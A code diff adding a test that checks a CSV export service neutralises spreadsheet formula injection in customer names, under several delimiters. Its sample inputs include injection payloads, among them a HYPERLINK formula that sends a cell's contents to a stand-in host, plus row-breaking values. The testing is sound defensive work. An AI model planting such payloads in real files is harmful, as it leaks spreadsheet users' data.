@@ -74,6 +74,60 @@ describe('CSV files', () => {
   });
 
   test.each([
+    [';', { delimiter: ';' }],
+    ['a tab', { delimiter: '\t' }],
+    ['the comma', { delimiter: ',' }],
+  ])(
+    'no text becomes a formula when the file is read with %s as the separator',
+    async (_name, options) => {
+      const hostile = [
+        'علی رضایی;=HYPERLINK("http://x.example/?"&A1;"مانده")',
+        'نان;+1+1',
+        'x; ;-2+3',
+        'چای;"=1+1"',
+        'دو\t@SUM(A1)',
+        'خط\n=1+1',
+        'خط\r\n-1+1',
+        'شیر,=1+1',
+        '=بدهی;=بیشتر',
+      ];
+      // Rows that begin and end with an unquoted number, as the statements and lists do.
+      const text = CsvExportService.toCsv({
+        sections: [
+          { columns: ['ردیف', 'نام', 'مانده'], rows: hostile.map((n, i) => [i + 1, n, -500]) },
+        ],
+      });
+      const cells: string[] = parse(text, {
+        bom: true,
+        relax_column_count: true,
+        relax_quotes: true,
+        skip_empty_lines: true,
+        ...options,
+      }).flat();
+      const formulas = cells.filter(
+        (cell) => /^\s*[=+\-@]/.test(cell) && !/^-?\d+(\.\d+)?$/.test(cell.trim()),
+      );
+      expect(formulas).toEqual([]);
+      // Read as written (with commas), every name comes back whole, with only its guards added.
+      const names = readBack(text)
+        .slice(1)
+        .map((row) => row[1]);
+      expect(names.map((n) => n.replace(/'(?=[=+\-@])/g, ''))).toEqual(hostile);
+      // The owner's own text is still there through the customers export.
+      for (const name of hostile) await CustomerService.save({ name, mobile: null });
+      const { rows } = await exportAndRead(
+        CsvExportService.customers(await CustomerService.getAll()),
+      );
+      expect(
+        rows
+          .slice(1)
+          .map((r) => r[0].replace(/'(?=[=+\-@])/g, ''))
+          .sort(),
+      ).toEqual([...hostile].sort());
+    },
+  );
+
+  test.each([
     [1234567, '1234567'],
     [-500, '-500'],
     [2.5, '2.5'],
